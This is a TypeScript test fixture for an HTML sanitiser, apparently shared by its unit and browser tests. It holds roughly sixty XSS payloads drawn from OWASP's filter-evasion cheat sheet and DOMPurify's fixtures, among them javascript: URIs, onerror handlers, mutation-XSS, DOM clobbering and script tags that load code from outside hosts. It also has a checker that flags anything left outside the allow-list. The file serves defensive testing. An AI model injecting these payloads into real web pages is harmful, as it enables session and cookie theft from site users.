/**
 * Attack strings for the markup sanitiser, shared by its unit test (happy-dom) and its browser test
 * (Chromium), so that both engines' parsers see every vector.
 *
 * Sources:
 * - OWASP Cheat Sheet Series, "XSS Filter Evasion Cheat Sheet"
 *   (https://cheatsheetseries.owasp.org/cheatsheets/XSS_Filter_Evasion_Cheat_Sheet.html), entries named
 *   after the cheat sheet's headings;
 * - DOMPurify's own fixtures, cure53/DOMPurify test/fixtures/expect.mjs, entries named after their
 *   "title" (or, for the untitled block of numbered vectors, after their div id).
 */
export interface XssVector {
  /**
   * Typed as a closed pair of names, so a vector from another collection needs this union widened
   * first. The unit test puts the value in front of the label in each test's title.
   */
  source: 'OWASP' | 'DOMPurify';
  /**
   * Together with `source` this is what tells one failing test from another, so a label should
   * stay distinct within its source; nothing in the code enforces that.
   */
  label: string;
  /**
   * Handed to the sanitiser exactly as the string evaluates, so the two levels of escaping matter.
   * In `jav\tascript` TypeScript puts a real tab into the text, while `jav&#x09;ascript` keeps the
   * character reference for the HTML parser to decode. Changing quotes, spaces or escapes, even
   * just to tidy them, can turn an entry into a different vector.
   */
  payload: string;
}

/**
 * The unit test runs each entry as a test of its own. No entry carries an expected output: the
 * result is held against the allow-list rules by `markupViolations`, so a new vector needs only
 * its three fields. Harmless remains are accepted, such as the text "Click Me" or a link to an
 * `https:` address. A payload may hold several cases at once: the Unicode whitespace entry has six
 * links, and one bad `href` left among them is enough to fail it.
 */
export const XSS_VECTORS: XssVector[] = [
  {
    source: 'OWASP',
    label: 'basic XSS test without filter evasion',
    payload: '<SCRIPT SRC=https://cdn.jsdelivr.net/gh/Moksh45/host-xss.rocks/index.js></SCRIPT>',
  },
  {
    source: 'OWASP',
    label: 'XSS locator (polyglot)',
    payload: `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"\`/+/onmouseover=1/+/[*/[]/+alert(42);//'>`,
  },
  {
    source: 'OWASP',
    label: 'malformed A tags',
    payload: '\\<a onmouseover="alert(document.cookie)"\\>xxs link\\</a\\>',
  },
  { source: 'OWASP', label: 'malformed IMG tags', payload: '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>' },
  {
    source: 'OWASP',
    label: 'fromCharCode',
    payload: '<a href="javascript:alert(String.fromCharCode(88,83,83))">Click Me!</a>',
  },
  {
    source: 'OWASP',
    label: 'default SRC tag with onmouseover',
    payload: '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  },
  {
    source: 'OWASP',
    label: 'on error alert',
    payload: '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  },
  {
    source: 'OWASP',
    label: 'IMG onerror and JavaScript alert encode',
    payload:
      '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  },
  {
    source: 'OWASP',
    label: 'decimal HTML character references',
    payload:
      '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;">Click Me!</a>',
  },
  {
    source: 'OWASP',
    label: 'hexadecimal HTML character references without trailing semicolons',
    payload:
      '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29">Click Me</a>',
  },
  { source: 'OWASP', label: 'embedded tab', payload: '<a href="jav\tascript:alert(\'XSS\');">Click Me</a>' },
  {
    source: 'OWASP',
    label: 'embedded encoded tab',
    payload: '<a href="jav&#x09;ascript:alert(\'XSS\');">Click Me</a>',
  },
  {
    source: 'OWASP',
    label: 'embedded newline to break up XSS',
    payload: '<a href="jav&#x0A;ascript:alert(\'XSS\');">Click Me</a>',
  },
  {
    source: 'OWASP',
    label: 'null breaks up JavaScript directive',
    payload: '<a href="java\0script:alert(\'XSS\')">Click Me</a>',
  },
  {
    source: 'OWASP',
    label: 'spaces and meta chars before the JavaScript in images',
    payload: '<a href=" &#14;  javascript:alert(\'XSS\');">Click Me</a>',
  },
  {
    source: 'OWASP',
    label: 'non-alpha-non-digit XSS',
    payload:
      '<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT><BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  },
  { source: 'OWASP', label: 'extraneous open brackets', payload: '<<SCRIPT>alert("XSS");//\\<</SCRIPT>' },
  { source: 'OWASP', label: 'no closing script tags', payload: '<SCRIPT SRC=http://xss.rocks/xss.js?< B >' },
  {
    source: 'OWASP',
    label: 'half open HTML/JavaScript XSS vector',
    payload: '<IMG SRC="`<javascript:alert>`(\'XSS\')"',
  },
  { source: 'OWASP', label: 'end title tag', payload: '</TITLE><SCRIPT>alert("XSS");</SCRIPT>' },
  { source: 'OWASP', label: 'INPUT image', payload: '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">' },
  { source: 'OWASP', label: 'BODY image', payload: '<BODY BACKGROUND="javascript:alert(\'XSS\')">' },
  { source: 'OWASP', label: 'SVG object tag', payload: "<svg/onload=alert('XSS')>" },
  {
    source: 'OWASP',
    label: 'list-style-image',
    payload: '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</br>',
  },
  {
    source: 'OWASP',
    label: 'META',
    payload: '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
  },
  { source: 'OWASP', label: 'IFRAME', payload: '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>' },
  {
    source: 'OWASP',
    label: 'IFRAME event based',
    payload: '<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>',
  },
  {
    source: 'OWASP',
    label: 'FRAME',
    payload: '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>',
  },
  { source: 'OWASP', label: 'TABLE', payload: '<TABLE BACKGROUND="javascript:alert(\'XSS\')">' },
  {
    source: 'OWASP',
    label: 'DIV background-image',
    payload: '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">',
  },
  {
    source: 'OWASP',
    label: 'STYLE attribute using a comment to break up expression',
    payload: '<IMG STYLE="xss:expr/*XSS*/ession(alert(\'XSS\'))">',
  },
  { source: 'OWASP', label: 'BASE tag', payload: '<BASE HREF="javascript:alert(\'XSS\');//">' },
  {
    source: 'OWASP',
    label: 'OBJECT tag',
    payload: '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>',
  },
  {
    source: 'OWASP',
    label: 'EMBED SVG which contains XSS vector',
    payload:
      '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  },
  {
    source: 'OWASP',
    label: 'LINK stylesheet',
    payload: '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
  },
  { source: 'OWASP', label: 'protocol resolution bypass', payload: '<A HREF="//www.google.com/">XSS</A>' },
  {
    source: 'OWASP',
    label: 'case-insensitive XSS attack vector',
    payload: '<a href="JaVaScRiPt:alert(\'XSS\')">Click</a>',
  },
  {
    source: 'OWASP',
    label: 'anchor with an HTML5 event and form action',
    payload:
      '<a href="https://example.org" onfocus="alert(1)" autofocus>x</a><form action="javascript:alert(1)"><button>go</button></form>',
  },
  {
    source: 'DOMPurify',
    label: 'JavaScript URIs using Unicode LS/PS I',
    payload: "123<a href='\u2028javascript:alert(1)'>I am a dolphin!</a>",
  },
  {
    source: 'DOMPurify',
    label: 'JavaScript URIs using Unicode Whitespace',
    payload:
      "123<a href=' javascript:alert(1)'>CLICK</a><a href='&#xA0javascript:alert(1)'>CLICK</a><a href='&#x1680;javascript:alert(1)'>CLICK</a><a href='&#x2000;javascript:alert(1)'>CLICK</a><a href='&#x205f;javascript:alert(1)'>CLICK</a><a href='&#x3000;javascript:alert(1)'>CLICK</a>",
  },
  {
    source: 'DOMPurify',
    label: 'Link with data URI href',
    payload: '<a href=data:,evilnastystuff>clickme</a>',
  },
  {
    source: 'DOMPurify',
    label: 'DOM clobbering: location',
    payload: '<a href="#some-code-here" id="location">invisible',
  },
  {
    source: 'DOMPurify',
    label: 'onclick, onsubmit, onfocus; DOM clobbering: parentNode',
    payload:
      '<div onclick=alert(0)><form onsubmit=alert(1)><input onfocus=alert(2) name=parentNode>123</form></div>',
  },
  { source: 'DOMPurify', label: '>style<', payload: '<style>*{color: red}</style>' },
  {
    source: 'DOMPurify',
    label: 'mXSS Variation I',
    payload: '<listing>&lt;img onerror="alert(1);//" src=x&gt;<t t></listing>',
  },
  { source: 'DOMPurify', label: 'mXSS Variation II', payload: "<img src=x id/=' onerror=alert(1)//'>" },
  {
    source: 'DOMPurify',
    label: 'Textarea and comments enabling img element',
    payload: '<textarea>@shafigullin</textarea><!--</textarea><img src=x onerror=alert(1)>-->',
  },
  {
    source: 'DOMPurify',
    label: 'Img element inside noscript terminated inside comment',
    payload: '<b><noscript><!-- </noscript><img src=x onerror=alert(1) --></noscript>',
  },
  {
    source: 'DOMPurify',
    label: 'Img element inside noscript terminated inside attribute',
    payload: '<b><noscript><a alt="</noscript><img src=x onerror=alert(1)>"></noscript>',
  },
  {
    source: 'DOMPurify',
    label: 'Img element inside shadow DOM template',
    payload:
      '<body><template><s><template><s><img src=x onerror=alert(1)>@shafigullin</s></template></s></template>',
  },
  {
    source: 'DOMPurify',
    label: 'Low-range-ASCII obfuscated JavaScript URI',
    payload: '<a href="\u0001java\u0003script:alert(1)">@shafigullin<a>',
  },
  {
    source: 'DOMPurify',
    label: 'Img inside style inside broken option element',
    payload: '\u0001<option><style></option></select><b><img src=x onerror=alert(1)></style></option>',
  },
  {
    source: 'DOMPurify',
    label: 'Image after style to trick jQuery tag-completion',
    payload: '<b><style><style/><img src=x onerror=alert(1)>',
  },
  {
    source: 'DOMPurify',
    label: 'DOM clobbering attack using name=body',
    payload:
      '<image name=body><image name=adoptNode>@mmrupp<image name=firstElementChild><svg onload=alert(1)>',
  },
  {
    source: 'DOMPurify',
    label: 'Bypass using DOM bugs when dealing with JS URIs in arbitrary attributes',
    payload: '<a href="javascript:123" onclick="alert(1)">CLICK ME (bypass by @shafigullin)</a>',
  },
  {
    source: 'DOMPurify',
    label: 'form action with a newline in the JavaScript scheme',
    payload: '<form action="javasc\nript:alert(1)"><button>XXX</button></form>',
  },
  {
    source: 'DOMPurify',
    label: 'div 33: nested anchors with styles and a JavaScript href',
    payload:
      '<div id="33"><a style="pointer-events:none;position:absolute;"><a style="position:absolute;" onclick="alert(33);">XXX</a></a><a href="javascript:alert(2)">XXX</a>//["\'`-->]]>]</div>',
  },
  {
    source: 'DOMPurify',
    label: 'div 37: comment hiding an img',
    payload: '<div id="37"><!--<img src="--><img src=x onerror=alert(37)//">//["\'`-->]]>]</div>',
  },
  {
    source: 'DOMPurify',
    label: 'div 40: style hiding an img',
    payload: '<div id="40"><style><img src="</style><img src=x onerror=alert(40)//">//["\'`-->]]>]</div>',
  },
  {
    source: 'DOMPurify',
    label: 'div 42: base tag and a relative href',
    payload:
      '<div id="42"><head><base href="javascript://"/></head><body><a href="/. /,alert(42)//#">XXX</a></body>//["\'`-->]]>]</div>',
  },
  {
    source: 'DOMPurify',
    label: 'SVG CDATA hiding an img',
    payload: '<svg><![CDATA[><image xlink:href="]]><img src=x onerror=alert(2)//"></svg>//["\'`-->]]>]</div>',
  },
];

/**
 * Written with the colon and in lower case because that is the form `URL.protocol` gives, and the
 * comparison is exact. This list is separate from the sanitiser's configuration, so a scheme newly
 * allowed there is still reported here until it is added. `data:,evilnastystuff`, for example,
 * yields `data:` and is reported.
 */
const LINK_SCHEMES = ['https:', 'http:', 'mailto:', 'tel:'];

/**
 * What in sanitised markup breaks the allow-list, read back through the given document's own parser:
 * elements outside the list, any attribute but `href`, and an `href` that is not an absolute address of
 * an allowed scheme.
 */
export function markupViolations(html: string, doc: Document, allowedTags: readonly string[]): string[] {
  // The output under test may still hold what it should not, and in a template's content a
  // leftover `onerror` does not fire while it is being inspected. A template also keeps fragments
  // such as a lone table row, which a div's parser would drop before the check saw them.
  const template = doc.createElement('template');
  // Parsing again judges the elements a page would build, not the spelling of the text: HTML names
  // come out in lower case and character references are decoded, so `&#106;` in an `href` is read
  // as `j`.
  template.innerHTML = html;
  // Findings are gathered rather than thrown at the first one, so a failed comparison with the
  // empty list shows everything that got through.
  const found: string[] = [];
  // Visits elements at every depth, in document order. Text is not looked at, so the words
  // `javascript:` outside an attribute are no violation.
  for (const element of Array.from(template.content.querySelectorAll('*'))) {
    // For HTML elements `localName` is in lower case, where `tagName` would give `SCRIPT`; the
    // entries of `allowedTags` must therefore be in lower case too.
    const tag = element.localName;
    // An element outside the list still has its attributes examined. With `img` not allowed, `<img
    // src=x onerror=alert(1)>` adds three findings: the element, `src` and `onerror`.
    if (!allowedTags.includes(tag)) found.push(`element <${tag}>`);
    for (const attribute of Array.from(element.attributes)) {
      if (attribute.name !== 'href') found.push(`attribute ${attribute.name} on <${tag}>`);
      else if (!LINK_SCHEMES.includes(schemeOf(attribute.value))) found.push(`href "${attribute.value}"`);
    }
  }
  return found;
}

/**
 * No base address is given to the parser, so a relative address fails here instead of taking on
 * the page's own scheme and passing as `https:`.
 */
function schemeOf(address: string): string {
  try {
    // The URL parser trims leading spaces and control characters, removes tabs and newlines and
    // lowers the case of the scheme, much as a browser does on following a link.
    // `jav\tascript:alert('XSS');` and `JaVaScRiPt:alert('XSS')` both give `javascript:`. A
    // no-break space in front is not trimmed, so that address cannot be parsed and takes the other
    // branch.
    return new URL(address).protocol;
  } catch {
    // Matches no entry of `LINK_SCHEMES`, so an address that cannot be parsed becomes a finding,
    // and the loop goes on to the remaining attributes instead of ending in an exception. An empty
    // `href` ends here too.
    return 'relative or unreadable';
  }
}
